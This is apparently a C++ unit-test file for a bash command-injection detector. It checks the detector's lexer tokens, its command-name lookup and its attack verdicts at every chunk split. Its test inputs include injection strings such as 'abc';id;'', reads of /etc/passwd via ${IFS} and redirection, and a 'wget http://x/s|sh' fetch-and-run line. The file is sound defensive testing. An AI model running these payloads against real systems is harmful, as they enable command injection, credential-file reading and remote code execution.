/*
 * The shell-command detector: its lexer as token streams, its command test,
 * and its verdicts per context type.  Every table entry is checked with the
 * input in one chunk, at every single split point, at every pair of split
 * points (short inputs) and in single bytes.
 *
 * Token streams print each token by name, a * marking a token that carries
 * BASH_VALUE_INSTR; the final END is left out.
 */
#include <errno.h>
#include <string.h>

#include <random>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "bash/bash.h"
#include "vexa.h"
#include "vexa_test_util.h"

using namespace vexa_test::split;

namespace {

enum { RCE = 0, WORD = 1 };

struct Bash : vexa_test::Registry {};

/* The token stream of context type `type`'s lexer, driven directly (the
 * parser only saw the start token, which set up the word context). */
std::string lex(const std::vector<Chunk> &chunks, uint32_t type)
{
    detect_ctx *ctx = detect_create("bash");
    EXPECT_EQ(0, detect_start(ctx));
    bash_ctx *st = reinterpret_cast<bash_ctx *>(ctx->types[type]);
    std::string s;
    bool done = false;
    for (const Chunk &c : chunks) {
        if (done)
            break;
        std::vector<char> copy(c.bytes.begin(), c.bytes.end());
        detect_re2c_add_data(&st->in, copy.data(), copy.size(), c.final);
        for (;;) {
            bash_value v{};
            int tok = bash_get_token(st, &v);
            if (tok == -DETECT_EAGAIN)
                break;
            if (tok < 0) {
                s += " error " + std::to_string(-tok);
                done = true;
                break;
            }
            if (tok == 0) {
                done = true;
                break;
            }
            if (!s.empty())
                s += ' ';
            s += bash_token_name(tok);
            if (v.flags & BASH_VALUE_INSTR)
                s += '*';
            bash_symbol_free(&v);
            if (tok == 308) { /* LEX_ERROR ends the stream */
                done = true;
                break;
            }
        }
    }
    detect_destroy(ctx);
    return s;
}

struct LexCase {
    const char *in;
    const char *tokens;
};

void check_lex(const std::vector<LexCase> &cases, uint32_t type)
{
    for (const LexCase &c : cases) {
        for (const auto &chunks : all_cuts(c.in))
            ASSERT_EQ(c.tokens, lex(chunks, type)) << "input: " << show(chunks);
    }
}

TEST_F(Bash, LexesWordsAndExpansions)
{
    check_lex({
        {"cat${IFS}/etc/passwd", "WORD* WORD"},
        {"a=ls; $a", "ASSIGNMENT_WORD ';' WORD*"},
        /* IFS keeps its first value: ${IFS} still splits at a space. */
        {"IFS=x; cat${IFS}/etc/passwd", "ASSIGNMENT_WORD ';' WORD* WORD"},
        {"a=x; a=ls; $a", "ASSIGNMENT_WORD ';' ASSIGNMENT_WORD ';' WORD"},
        /* A space in a value ends the word; the rest of the value is lost. */
        {"a='l s'; $a", "ASSIGNMENT_WORD ';' WORD"},
        {"a='ls -l'; $a", "ASSIGNMENT_WORD ';' WORD*"},
        {"a=s; l$a", "ASSIGNMENT_WORD ';' WORD*"},
        {"${IFS}ls", "WORD WORD"},
        {"echo cat", "WORD* WORD"},
        {"l\\s 'l's \"l\"s l$@s l$1s l${x}s l$()s l``s", "WORD* WORD WORD WORD WORD WORD WORD WORD"},
        {"'l's", "WORD*"},
        {"l$@s", "WORD*"},
        {"l${x}s", "WORD*"},
        {"l``s", "WORD*"},
        {"$1ls", "WORD*"},
        {"$()ls", "WORD*"},
        {"\\$ls", "WORD*"},
        {"$'ls'", "WORD*"},
        {"$$", "WORD"},
        {"${ ls", "WORD WORD"},
        {"x${ ls", "WORD WORD"},
        {"${}}ls", "WORD*"},
        {"${x", "LEX_ERROR"},
        {"ls 'unclosed", "WORD* WORD"},
        {"'unclosed", "WORD"},
        {"ls\\ -l", "WORD* WORD"},
        {"\\;", "WORD ';'"},
        {"x=$(id)", "ASSIGNMENT_WORD SUBST_START WORD* ')'"},
        {"a`id`", "WORD '`' WORD* '`'"},
        {"ls #comment\nid", "WORD* WORD"},
        {"ls #comment", "WORD*"},
    }, RCE);
}

/* Assignments are written down and looked up later (at an expansion, or
 * when more than BASH_VARS_PENDING_MAX bytes of them are waiting): the first
 * assignment of a name still wins, on either side of that limit and after
 * an expansion. */
TEST_F(Bash, ExpansionsSeeTheFirstAssignmentPastManyOthers)
{
    std::string filler, filler_tokens;
    for (int i = 0; static_cast<size_t>(i) * 26 < BASH_VARS_PENDING_MAX + 4000; i++) {
        char name[16];
        snprintf(name, sizeof name, "v%05d=", i);
        filler += name + std::string(18, 'y') + ";";
        filler_tokens += "ASSIGNMENT_WORD ';' ";
    }
    const std::string set = "ASSIGNMENT_WORD ';' ";
    const struct {
        std::string in, tokens;
    } cases[] = {
        {"a=x;" + filler + "a=ls;$a", set + filler_tokens + set + "WORD"},
        {"a=ls;" + filler + "a=x;$a", set + filler_tokens + set + "WORD*"},
        {filler + "a=ls;" + filler + "a=x;$a", filler_tokens + set + filler_tokens + set + "WORD*"},
        {filler + "$v00001;a=s;" + filler + "a=x;l$a", filler_tokens + "WORD ';' " + set + filler_tokens + set + "WORD*"},
        {"b=1;$b;a=ls;a=x;$a", set + "WORD ';' " + set + set + "WORD*"},
    };
    for (const auto &c : cases) {
        for (size_t step : {size_t{0}, size_t{1000}, size_t{4093}}) {
            std::vector<size_t> cuts;
            for (size_t at = step; step && at < c.in.size(); at += step)
                cuts.push_back(at);
            ASSERT_EQ(c.tokens, lex(cut(c.in, cuts), RCE)) << c.in.substr(0, 40) << " cut every " << step;
        }
    }
}

/* A NUL of the data is stored inside a word and ends the input between
 * tokens (nothing after it is read). */
TEST_F(Bash, NulInsideAWordIsAByte)
{
    EXPECT_EQ("WORD", lex(cut(std::string("ls\0id", 5), {}), RCE));
    EXPECT_EQ("WORD* WORD WORD", lex(cut(std::string("ls '\0' id", 9), {}), RCE));
    EXPECT_EQ("WORD*", lex(cut(std::string("ls \0 id", 7), {}), RCE));
}

TEST_F(Bash, LexesCommandNames)
{
    check_lex({
        {"/usr/bin/wget", "WORD*"},
        {"/bin/c?t", "WORD*"},
        {"/usr/sbin/useradd", "WORD*"},
        {"/usr/b?n/ls", "WORD*"},
        {"/proc/self/../bin/ls", "WORD*"},
        {"/tmp/wget", "WORD"},
        {"./wget", "WORD"},
        {"bin/wget", "WORD"},
        {"/sbi/ls", "WORD"},
        {"/pro/ls", "WORD"},
        {"/bin/", "WORD"},
        {"{wget,-q}", "WORD*"},
        {"{x,y}{wget,z}", "WORD"},
        {"c{a,x}t", "WORD*"},
        {"{ls}", "WORD"},
        {"$wget", "WORD"},
        {"Cat", "WORD"},
        {"nc.traditional", "WORD*"},
        {"zsh", "WORD*"},
        {".", "WORD*"},
    }, RCE);
}

TEST_F(Bash, LexesReservedWordsOnlyWhereACommandMayStart)
{
    check_lex({
        {"if", "IF*"},
        {"ls if", "WORD* WORD"},
        {"iffy", "WORD"},
        {"ls in", "WORD* IN*"},
        {"for x in a; do ls; done", "FOR* WORD IN* WORD ';' DO* WORD* ';' DONE*"},
        {"for x do", "FOR* WORD DO*"},
        {"for ((i=0;i<3;i++)) do", "FOR* ARITH_FOR_EXPRS* DO*"},
        {"for ((;;)) {", "FOR* ARITH_FOR_EXPRS* BEGIN*"},
        {"time -p -- ls", "TIME* TIMEOPT* TIMEIGN* WORD*"},
        {"ls -p --", "WORD* WORD WORD"},
        {"! ls", "BANG* WORD*"},
        {"{ ls; }", "BEGIN* WORD* ';' END*"},
        {"function f { ls; }", "FUNCTION* WORD BEGIN* WORD* ';' END*"},
        {"coproc ls", "COPROC* WORD*"},
        {"case x in ls) id;; esac", "CASE* WORD IN* WORD* ')' WORD* SEMI_SEMI ESAC*"},
        {"[[ -f x ]]", "COND_START* WORD WORD WORD"},
        {"]] [[", "COND_END* WORD"},
        {"while until select elif else then fi esac done",
         "WHILE* UNTIL* SELECT* WORD WORD WORD WORD WORD WORD"},
    }, RCE);
}

TEST_F(Bash, LexesOperatorsAndRedirections)
{
    check_lex({
        {"&& &>> &> & ;;& ;; ;& ; <& <( <<- <<< << <> < >& >( >> >| > |& || | ( )",
         "AND_AND AND_GREATER_GREATER AND_GREATER '&' SEMI_SEMI_AND SEMI_SEMI SEMI_AND ';' "
         "LESS_AND SUBST_START LESS_LESS_MINUS LESS_LESS_LESS LESS_LESS LESS_GREATER '<' "
         "GREATER_AND SUBST_START GREATER_GREATER GREATER_BAR '>' BAR_AND OR_OR '|' '(' ')'"},
        {"ls\r\nid", "WORD* '\\r' '\\n' WORD*"},
        {"{fd}>x", "REDIR_WORD '>' WORD"},
        {"{fd}x", "WORD"},
        {"2>&1", "WORD GREATER_AND WORD"},
        /* After >& a word that begins with a digit or is {...} is taken as it stands. */
        {">&1>x", "GREATER_AND WORD '>' WORD"},
        {">&{a=b}>x", "GREATER_AND WORD '>' WORD"},
        {">&a=b>x", "GREATER_AND ASSIGNMENT_WORD '>' WORD"},
        {"a=b>x", "ASSIGNMENT_WORD '>' WORD"},
        {"cat</etc/passwd", "WORD* '<' WORD"},
        /* "((": arithmetic only after for; undone when the first ) stands alone. */
        {"((1))", "LEX_ERROR"},
        {"((a) )", "'(' '(' WORD ')' ')'"},
        {"((ls", "'(' '(' WORD*"},
        {"(((a)", "'(' '(' '(' WORD ')'"},
        {"``ls", "WORD*"},
        {"`ls`", "'`' WORD* '`'"},
    }, RCE);
}

TEST_F(Bash, LexesTheWordContextFromInsideAQuotedWord)
{
    check_lex({
        {"abc';id;'", "WORD ';' WORD* ';' WORD"},
        {"ls\" x", "WORD* WORD"},
        {"$(id)';", "WORD ';'"},
        {"a=ls\"; $a", "ASSIGNMENT_WORD ';' WORD*"},
        {"no quote at all", "WORD"},
        {"", "WORD"},
    }, WORD);
}

TEST_F(Bash, WordsAndNamesAreLimitedTo1024Bytes)
{
    std::string w(1024, 'a');
    EXPECT_EQ("WORD", lex(cut(w, {}), RCE));
    EXPECT_EQ("LEX_ERROR", lex(cut(w + "a", {}), RCE));
    EXPECT_EQ("LEX_ERROR", lex(cut(w + "a", {1000}), RCE));
    EXPECT_EQ("LEX_ERROR", lex(cut("'" + w + "a'", {}), RCE));
    EXPECT_EQ("WORD* LEX_ERROR", lex(cut("ls $" + w + "a", {}), RCE));
    EXPECT_EQ("WORD* WORD", lex(cut("ls $" + w, {}), RCE));
    EXPECT_EQ("WORD* LEX_ERROR", lex(cut("ls ${" + w + "a}", {}), RCE));
    /* An expansion may overflow the word too. */
    std::string v(600, 'v');
    EXPECT_EQ("ASSIGNMENT_WORD ';' LEX_ERROR", lex(cut("a=" + v + ";$a$a", {}), RCE));
}

TEST(BashCommands, TableLookup)
{
    EXPECT_EQ(0, bash_cmd_lookup(".", 1));
    EXPECT_EQ(BASH_CMD_COUNT - 1, bash_cmd_lookup("zsh", 3));
    EXPECT_STREQ("zsh", bash_cmd_name(BASH_CMD_COUNT - 1));
    for (int i = 0; i < BASH_CMD_COUNT; i++) {
        const char *n = bash_cmd_name(i);
        ASSERT_EQ(i, bash_cmd_lookup(n, strlen(n))) << n;
        if (i > 0) {
            ASSERT_LT(strcmp(bash_cmd_name(i - 1), n), 0) << n;
        }
    }
    EXPECT_EQ(-1, bash_cmd_lookup("", 0));
    EXPECT_EQ(-1, bash_cmd_lookup("ls-", 3));
    EXPECT_EQ(-1, bash_cmd_lookup("l", 1));
    EXPECT_EQ(-1, bash_cmd_lookup("zzz", 3));
    EXPECT_EQ(-1, bash_cmd_lookup("LS", 2));

    /* Against a walk over the table: every name's prefixes, the name with a
     * byte added and with its first byte changed, and words of the table's
     * first bytes at every length up to past the longest name. */
    auto walk = [](const std::string &w) {
        for (int i = 0; i < BASH_CMD_COUNT; i++)
            if (w == bash_cmd_name(i))
                return i;
        return -1;
    };
    std::vector<std::string> words;
    for (int i = 0; i < BASH_CMD_COUNT; i++) {
        const std::string n = bash_cmd_name(i);
        for (size_t k = 0; k <= n.size(); k++)
            words.push_back(n.substr(0, k));
        for (const char *more : {"x", "1", "-", "s", "."}) {
            words.push_back(n + more);
            words.push_back(more + n.substr(1));
        }
        for (size_t len = 1; len <= 20; len++)
            words.push_back(std::string(1, n[0]) + std::string(len - 1, n.back()));
    }
    for (const std::string &w : words)
        ASSERT_EQ(walk(w), bash_cmd_lookup(w.data(), w.size())) << w;
}

/* Verdicts of both context types, with the results of each. */
struct Verdict {
    int rce, word;
    std::string rce_results, word_results;
    bool operator==(const Verdict &o) const
    {
        return rce == o.rce && word == o.word && rce_results == o.rce_results &&
               word_results == o.word_results;
    }
};

std::ostream &operator<<(std::ostream &os, const Verdict &v)
{
    return os << "rce " << v.rce << " [" << v.rce_results << "] word " << v.word << " ["
              << v.word_results << "]";
}

Verdict run(const std::vector<Chunk> &chunks)
{
    detect_ctx *ctx = detect_create("bash");
    EXPECT_EQ(0, detect_start(ctx));
    EXPECT_EQ(0, feed(ctx, chunks));
    Verdict v{detect_has_attack(ctx, RCE), detect_has_attack(ctx, WORD),
              dump_results(results_of(ctx, RCE)), dump_results(results_of(ctx, WORD))};
    detect_destroy(ctx);
    return v;
}

struct VerdictCase {
    std::string in;
    int rce;
    const char *rce_results;
    int word;
};

TEST_F(Bash, Verdicts)
{
    const VerdictCase cases[] = {
        {";cat /etc/passwd", 1, "INSTR{WORD:1}1", 0},
        {"cat /etc/passwd", 1, "INSTR{WORD:1}1", 0},
        {"hello world", 0, "", 0},
        {"||id&&", 1, "INSTR{WORD:1}1", 0},
        {"for i in 1 2; do echo $i; done", 1, "INSTR{DO:1,DONE:1,FOR:1,IN:1,WORD:1}5", 0},
        {"for ls in 1; do :; done", 1, "INSTR{DO:1,DONE:1,FOR:1,IN:1,WORD:1}5", 0},
        {"a=b", 0, "", 0},
        {"(", 0, "", 0},
        {")", 0, "", 0},
        {"(ls", 0, "INSTR{WORD:1}1", 0},
        {"(ls)", 1, "INSTR{WORD:1}1", 0},
        {"abc';id;'", 0, "", 1},
        {"[[ -f x ]]", 0, "", 0},
        {"ls [[ x", 1, "INSTR{WORD:1}1", 0},
        {"if true; then ls; fi", 1, "INSTR{FI:1,IF:1,THEN:1,WORD:1}4", 0},
        {"if a; then b; elif c; then d; else e; fi", 1,
         "INSTR{ELIF:1,ELSE:1,FI:1,IF:1,THEN:2}6", 0},
        {"while :; do ls; done", 1, "INSTR{DO:1,DONE:1,WHILE:1,WORD:1}4", 0},
        {"until false\ndo\nx\ndone", 1, "INSTR{DO:1,DONE:1,UNTIL:1}3", 0},
        {"select x in a b; do ls; done", 1, "INSTR{DO:1,DONE:1,IN:1,SELECT:1,WORD:1}5", 0},
        {"case x in ls) id;; esac", 1, "INSTR{CASE:1,ESAC:1,IN:1,WORD:2}5", 0},
        {"case $x in a|b) ;; esac", 1, "INSTR{CASE:1,ESAC:1,IN:1}3", 0},
        {"f() { ls; }", 1, "INSTR{BEGIN:1,END:1,WORD:1}3", 0},
        {"function f { x; }", 1, "INSTR{BEGIN:1,END:1,FUNCTION:1}3", 0},
        {"coproc ls", 1, "INSTR{COPROC:1,WORD:1}2", 0},
        {"time -p ls", 1, "INSTR{TIME:1,TIMEOPT:1,WORD:1}3", 0},
        {"time;", 1, "INSTR{TIME:1}1", 0},
        {"! ls", 1, "INSTR{WORD:1}1", 0},
        {"for ((i=0;i<3;i++)) do x; done", 1,
         "INSTR{ARITH_FOR_EXPRS:1,DO:1,DONE:1,FOR:1}4", 0},
        {"((1))", 0, "", 0},
        {"x=$(id)", 1, "INSTR{WORD:1}1", 0},
        {"a`id`b", 1, "INSTR{WORD:1}1", 0},
        {"cat</etc/passwd>x 2>&1", 1, "INSTR{WORD:1}1", 0},
        {"ls {fd}>x", 1, "INSTR{WORD:1}1", 0},
        {"{fd}>x ls", 0, "", 0},
        {"echo in", 0, "INSTR{WORD:1}1", 0},
        {"ls &&\nid", 1, "INSTR{WORD:2}2", 0},
        {"ls ||\r\n\nid", 1, "INSTR{WORD:2}2", 0},
        {"ls |\nid", 1, "INSTR{WORD:2}2", 0},
        {"\n\nls\n", 1, "INSTR{WORD:1}1", 0},
        /* Two lines are not one command sequence. */
        {"ls\nid", 0, "INSTR{WORD:1}1", 0},
        /* The empty blank lines win after && also before a backquote. */
        {"`ls &&`", 0, "INSTR{WORD:1}1", 0},
        {"`ls`", 1, "INSTR{WORD:1}1", 0},
        {std::string("ls \0 ((((", 9), 1, "INSTR{WORD:1}1", 0},
        {"x';ls;'", 0, "", 1},
        {"x\";ls #", 0, "", 1},
        {"x' ls", 0, "", 0},
        {"", 0, "", 0},
    };
    for (const VerdictCase &c : cases) {
        /* The word context's results depend on its own reading; only its
         * verdict is tabled. */
        for (const auto &chunks : all_cuts(c.in)) {
            Verdict got = run(chunks);
            ASSERT_EQ(c.rce, got.rce) << show(chunks) << ": " << got;
            ASSERT_EQ(c.rce_results, got.rce_results) << show(chunks) << ": " << got;
            ASSERT_EQ(c.word, got.word) << show(chunks) << ": " << got;
        }
    }
}

TEST_F(Bash, WordContextRecordsWhatFollowsTheQuote)
{
    Verdict v = run(cut("abc';id;'", {}));
    EXPECT_EQ("INSTR{WORD:1}1", v.word_results);
    EXPECT_EQ("", v.rce_results);
}

/* A long run of ( nests subshells until the parser stack is exhausted. */
TEST_F(Bash, ParenthesisRunsExhaustTheStack)
{
    std::string in(200000, '(');
    Verdict v = run(cut(in, {}));
    EXPECT_EQ(0, v.rce);
    EXPECT_EQ(0, v.word);
}

struct Finishes {
    std::vector<uint32_t> index, running;
};

int on_finish(detect_ctx *, uint32_t index, uint32_t running, void *user)
{
    Finishes *f = static_cast<Finishes *>(user);
    f->index.push_back(index);
    f->running.push_back(running);
    return 0;
}

TEST_F(Bash, StopEndsTheInputForRunningTypes)
{
    detect_ctx *ctx = detect_create("bash");
    Finishes f;
    ctx->finish_cb = on_finish;
    ctx->finish_data = &f;
    ASSERT_EQ(0, detect_start(ctx));
    ASSERT_EQ(0, detect_add_data(ctx, "ls; id", 6, 0));
    EXPECT_TRUE(f.index.empty());
    EXPECT_EQ(0, detect_has_attack(ctx, RCE));
    ASSERT_EQ(0, detect_stop(ctx));
    /* Both saw the end; the bytes not yet turned into tokens (id) were not read. */
    EXPECT_EQ((std::vector<uint32_t>{0, 1}), f.index);
    EXPECT_EQ((std::vector<uint32_t>{1, 0}), f.running);
    EXPECT_EQ(0, detect_has_attack(ctx, RCE));
    EXPECT_EQ("", dump_results(results_of(ctx, RCE)));

    /* Started again, the same input gives the answers of a fresh context. */
    ASSERT_EQ(0, detect_start(ctx));
    ASSERT_EQ(0, detect_add_data(ctx, "ls; id", 6, 1));
    EXPECT_EQ(1, detect_has_attack(ctx, RCE));
    EXPECT_EQ("INSTR{WORD:2}2", dump_results(results_of(ctx, RCE)));
    detect_destroy(ctx);
}

int stop_at_first(detect_ctx *, uint32_t, uint32_t, void *) { return 99; }

TEST_F(Bash, AFinishByATokenPassesTheCallbackAnswerOn)
{
    detect_ctx *ctx = detect_create("bash");
    ctx->finish_cb = stop_at_first;
    ASSERT_EQ(0, detect_start(ctx));
    /* rce fails at the stray ), before word has read its first token. */
    EXPECT_EQ(99, detect_add_data(ctx, ") ls -l /etc", 12, 0));
    EXPECT_EQ(0, detect_has_attack(ctx, RCE));
    detect_destroy(ctx);
}

TEST_F(Bash, DisabledTypeIsNeverParsed)
{
    detect_ctx *ctx = detect_create("bash");
    ASSERT_EQ(0, detect_ctx_disable(ctx, RCE));
    ASSERT_EQ(0, detect_start(ctx));
    ASSERT_EQ(0, detect_add_data(ctx, "x';ls", 5, 1));
    EXPECT_EQ(0, detect_has_attack(ctx, RCE));
    EXPECT_EQ("", dump_results(results_of(ctx, RCE)));
    EXPECT_EQ(1, detect_has_attack(ctx, WORD));
    detect_destroy(ctx);
}

} // namespace

namespace {

/* Values made of pieces that matter to the lexer, cut at random points:
 * every chunking gives the verdicts and results of the whole value. */
TEST_F(Bash, RandomValuesGiveTheSameAnswersAtAnySplit)
{
    static const char *const pieces[] = {
        "ls", "cat", "id", "x", "a=", "=", ";", ";;", "|", "||", "&", "&&", "(", ")", "((",
        "))", "<", ">", ">&", "<&", "2", "`", "``", "$", "$(", "$()", "${", "}", "{", "${IFS}",
        "$a", "'", "\"", "\\", "#", "\n", "\r", " ", "\t", "!", "-p", "--", "time", "for", "in",
        "do", "done", "if", "then", "fi", "case", "esac", "[[", "]]", "/bin/", "c?t", ",", "\0",
    };
    std::mt19937 rng(17);
    for (int round = 0; round < 400; round++) {
        std::string in = vexa_test::random_value(rng, pieces, 14);
        Verdict whole = run(cut(in, {}));
        for (int k = 0; k < 6 && in.size() > 1; k++) {
            std::vector<Chunk> chunks = vexa_test::random_cut(rng, in, k % 2 == 1);
            ASSERT_EQ(whole, run(chunks)) << show(chunks);
        }
    }
}

} // namespace

namespace {

/* Runs of word, quoted, comment and word-context bytes that cross chunk
 * ends, also at and past the 1024-byte limit of a word: cut every n bytes
 * and once at each byte around the limit, every value answers as whole. */
TEST_F(Bash, LongRunsAcrossChunksAnswerAsWhole)
{
    const std::string w1023(1023, 'w'), w1025(1025, 'w');
    const struct {
        std::string in;
        int rce, word;
    } cases[] = {
        {"cat " + w1023 + " /etc/passwd", 1, 0},               // a word that just fits
        {"cat " + w1025 + "; cat /etc/passwd", 0, 0},          // one byte too long
        {"echo '" + w1023 + "'; id", 1, 0},                    // single quotes
        {"echo \"" + w1025 + "\"; id", 0, 0},                  // double quotes, too long
        {"echo x\"" + w1023.substr(0, 500) + "\"" + w1023.substr(0, 524) + " ; id", 0, 0},  // joined
        {"ls # " + std::string(3000, 'c') + "\n;cat /etc/passwd", 1, 0},  // a comment
        {std::string(1500, 'q') + "'; cat /etc/passwd; '", 0, 0},        // before the first quote
        {w1023.substr(0, 1020) + "\"; wget http://x/s|sh; \"", 0, 1},
        {"$" + std::string(1200, 'n') + "; id", 0, 0},           // a variable name
    };
    for (const auto &[in, rce, word] : cases) {
        const Verdict whole = run(cut(in, {}));
        EXPECT_EQ(rce, whole.rce) << in.substr(0, 16);
        EXPECT_EQ(word, whole.word) << in.substr(0, 16);
        for (const auto &c : vexa_test::long_cuttings(in.size())) {
            const std::vector<Chunk> chunks = cut(in, c);
            ASSERT_EQ(whole, run(chunks)) << in.substr(0, 16) << "... in " << chunks.size() << " chunks, first cut "
                                          << c.front();
        }
    }
}

/* One context started, fed and stopped value after value (as a flow keeps
 * its contexts) answers every value as a fresh context does: nothing of an
 * earlier value (word or variable name bytes, variables, a word cut short
 * by the end of the input or by the length limit) shows in a later one. */
TEST_F(Bash, ReusedContextAnswersAsFreshOnes)
{
    static const char *const pieces[] = {
        "ls", "cat", "x", "a=", "IFS=", ";", "|", "&&", "$(", ")", "${", "}", "$a", "${IFS}", "'",
        "\"", "\\", " ", "\n", "/bin/", "c?t", "time", "if", "then", "fi", "`",
    };
    std::vector<std::string> inputs = {
        std::string(1023, 'w'), "cat " + std::string(1025, 'w'), "$" + std::string(1030, 'n'),
        "a" + std::string(600, 'b') + "=1;cat", "${" + std::string(900, 'v') + "}", "ls",
    };
    std::mt19937 rng(23);
    for (int k = 0; k < 300; k++)
        inputs.push_back(vexa_test::random_value(rng, pieces, 16));
    detect_ctx *ctx = detect_create("bash");
    ASSERT_NE(nullptr, ctx);
    for (int pass = 0; pass < 2; pass++) {
        for (const std::string &in : inputs) {
            const std::vector<Chunk> chunks = pass == 0 ? cut(in, {}) : vexa_test::random_cut(rng, in, false);
            const Verdict fresh = run(chunks);
            ASSERT_EQ(0, detect_start(ctx));
            ASSERT_EQ(0, feed(ctx, chunks));
            const Verdict reused{detect_has_attack(ctx, RCE), detect_has_attack(ctx, WORD),
                                 dump_results(results_of(ctx, RCE)), dump_results(results_of(ctx, WORD))};
            ASSERT_EQ(0, detect_stop(ctx));
            EXPECT_EQ(fresh, reused) << show(chunks);
        }
    }
    detect_destroy(ctx);
}

} // namespace
